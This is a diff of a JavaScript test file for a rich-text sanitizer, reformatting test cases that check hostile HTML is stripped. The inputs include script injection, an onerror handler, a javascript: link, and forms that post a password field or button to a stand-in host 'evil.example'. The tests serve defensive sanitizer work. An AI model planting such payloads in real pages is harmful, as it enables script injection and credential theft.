@@ -14,9 +14,21 @@ describe('prepareRichText', () => {
     ['a script tag', '<p>条款</p><script>window.hacked = 1</script>', 'script'],
     ['an inline handler', '<p>条款</p><img src="x.png" onerror="window.hacked = 1">', '[onerror]'],
     ['a javascript link', '<p>条款</p><a href="javascript:alert(1)">链接</a>', 'a[href^="javascript"]'],
-    ['a form posting elsewhere', '<p>条款</p><form action="https://evil.example/"><input name="pwd"><button>提交</button></form>', 'form, input, button'],
-    ['a button that posts elsewhere', '<p>条款</p><button formaction="https://evil.example/">确认</button>', 'button, [formaction]'],
-    ['form controls on their own', '<p>条款</p><select><option>1</option></select><textarea>备注</textarea>', 'select, option, textarea'],
+    [
+      'a form posting elsewhere',
+      '<p>条款</p><form action="https://evil.example/"><input name="pwd"><button>提交</button></form>',
+      'form, input, button',
+    ],
+    [
+      'a button that posts elsewhere',
+      '<p>条款</p><button formaction="https://evil.example/">确认</button>',
+      'button, [formaction]',
+    ],
+    [
+      'form controls on their own',
+      '<p>条款</p><select><option>1</option></select><textarea>备注</textarea>',
+      'select, option, textarea',
+    ],
   ])('should remove %s and keep the text', (_case, html, selector) => {
     const box = render(html)
     expect(box.querySelector(selector)).toBeNull()
